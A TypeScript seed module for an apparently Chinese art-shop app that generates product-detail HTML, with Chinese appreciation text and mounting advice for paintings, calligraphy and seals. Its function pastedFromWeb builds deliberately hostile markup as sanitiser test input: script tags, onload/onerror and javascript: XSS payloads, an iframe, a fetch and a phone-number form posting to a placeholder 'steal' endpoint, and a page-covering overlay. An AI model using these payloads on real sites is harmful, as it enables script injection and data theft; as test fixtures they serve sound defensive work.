import type { ProductSeed } from './products'

const APPRECIATION: Record<string, string[]> = {
  landscape: [
    '画面以层层远山铺陈，近景松石苍劲，中景云烟缭绕，远景山峦隐现，虚实相生。',
    '山石以披麻皴写其肌理，点苔随意而有章法，墨色由浓至淡，尽显空间层次。',
    '江面大片留白，一叶扁舟寥寥数笔，意境悠远，令人有身临其境之感。',
  ],
  calligraphy: [
    '通篇章法疏密得当，字字独立而气脉贯通，墨色枯润相间，富于节奏。',
    '用笔以中锋为主，兼用侧锋，起收分明，结体端庄中见灵动。',
    '落款与钤印位置考究，朱白相映，为作品增色不少。',
  ],
  flowers: [
    '以写意笔法画之，枝干老辣，花叶清润，设色淡雅，气韵清新。',
    '构图取折枝之势，留白得当，画面简洁而富有意趣。',
    '题款诗句与画意相合，诗书画印相得益彰。',
  ],
  seals: ['所收印蜕皆为作者近年所刻，朱文白文兼备，刀法或劲挺或浑朴。', '印屏以宣纸钤拓，旁注释文，具有较高的欣赏与收藏价值。'],
}

function mountingAdvice([w, h]: [number, number]): string {
  if (!w || !h) return '可根据悬挂空间选择立轴或镜框装裱，欢迎到店咨询。'
  if (h > w * 1.3) return '建议装裱为立轴，选用米黄色绫子配浅蓝边，轴头可选红木或白玉；亦可装竖幅镜框。'
  if (w > h * 1.3) return '建议装横幅镜框，配胡桃木色实木框与米白色卡纸，宜挂于客厅或书房。'
  return '斗方作品适合装镜框，亦可做成圆光或卡纸双层装裱。'
}

/** Where the pasted markup below would send its requests: no app may ever reach it. */
export const FOREIGN_HOST = 'tracker.invalid'

/**
 * A passage pasted from a web page, as editors do: scripts, handlers before and after the address,
 * script links, a frame, a form, a full-screen overlay, a style sheet and tags left open. The app
 * shows its text and its picture and must never run, load or show any of the rest.
 */
function pastedFromWeb(picture: string): string {
  const ran = 'window.__orvendaScriptRan = true'
  const away = `http://${FOREIGN_HOST}`
  return [
    `<script>${ran}</script>`,
    `<p><img onload="${ran}" src="${picture}" alt="原作"></p>`,
    `<p><img src="${picture}" onload="${ran}; fetch('${away}/after')"></p>`,
    `<p><img onerror="${ran}" src=missing-before.jpg><img src=missing-after.jpg onerror="alert('xss')"></p>`,
    `<p><a href="javascript:${ran}">点此查看收藏证书</a> <a href=" JaVaScRiPt:alert(1)">联系客服</a></p>`,
    `<iframe src="${away}/frame"></iframe>`,
    `<svg onload="${ran}"><circle r="9"></circle></svg>`,
    `<form action="${away}/steal"><input name="phone" placeholder="手机号"><button>领取优惠</button></form>`,
    `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#c00">限时抢购</div>`,
    `<style>body{display:none}</style><link rel="stylesheet" href="${away}/x.css">`,
    `<p style="color:#8a5a00;background:url(${away}/track.png)">收藏提示：请妥善保管作品证书。</p>`,
    `<p><b>原文未闭合的加粗 <i>和斜体`,
  ].join('')
}

/**
 * The rich-text description of a product: paragraphs, headings, a list and pictures given by their
 * paths on this service (so the app loads them from the service base address).
 */
export function productDetail(p: ProductSeed, index: number, pictures: string[], artistName: string | null): string | null {
  if (p.bare) return null
  const kind = p.art?.kind ?? 'landscape'
  const pool = APPRECIATION[kind] ?? APPRECIATION.landscape
  const first = pool[index % pool.length]
  const second = pool[(index + 1) % pool.length]
  // Some pictures are written with single quotes and extra attributes, as editors do.
  const img = (src: string, alt: string) =>
    index % 4 === 3 ? `<img class='detail-pic' src='${src}' alt='${alt}'>` : `<img src="${src}" alt="${alt}">`
  const parts = [`<h3>作品赏析</h3>`, `<p>${p.abstract ?? first}</p>`]
  if (pictures[1]) parts.push(`<p>${img(pictures[1], '局部')}</p>`)
  parts.push(`<p>${p.abstract ? first : second}</p>`)
  parts.push(`<h3>装裱建议</h3>`, `<p>${mountingAdvice(p.size)}</p>`)
  if (pictures[2]) parts.push(`<p>${img(pictures[2], '装裱效果')}</p>`)
  const facts = [
    p.size[0] > 0 && p.size[1] > 0 ? `尺寸：${p.size[0]} × ${p.size[1]} 厘米` : null,
    artistName ? `作者：${artistName}` : null,
    p.free ? '本店包邮，全程保价' : '运费到付，亦可到店自提',
    '附作者收藏证书',
  ].filter(Boolean)
  parts.push(`<ul>${facts.map((f) => `<li>${f}</li>`).join('')}</ul>`)
  if (p.scripted && pictures[0]) parts.push(pastedFromWeb(pictures[0]))
  return parts.join('')
}
